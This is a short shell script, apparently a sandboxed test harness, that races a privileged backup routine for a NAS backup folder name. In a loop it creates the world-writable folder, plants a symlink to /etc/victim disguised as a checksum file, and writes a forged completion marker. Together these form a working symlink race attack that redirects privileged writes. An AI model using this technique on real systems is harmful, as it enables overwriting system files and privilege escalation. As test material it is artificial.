# shellcheck shell=sh
# Another user racing for the backup folder's name until /.sandbox/race.stop
# exists: whenever the name is free, the folder is made, opened to all and
# filled with the user's images, a link to /etc/victim and a marker of a
# finished backup; and the user's images are copied into it over and over.
d=/volume1/velmb@ckup
while [ ! -e /.sandbox/race.stop ]; do
  if mkdir $d 2>/dev/null; then
    chmod 777 $d; ln -s /etc/victim $d/grub_cksum.velm; cp /home/user/* $d/ 2>/dev/null
    printf '7400\nzImage\nrd.gz\ngrub_cksum.velm\n' > $d/backup.complete
  fi
  for f in /home/user/*; do cp "$f" $d/ 2>/dev/null; done
done
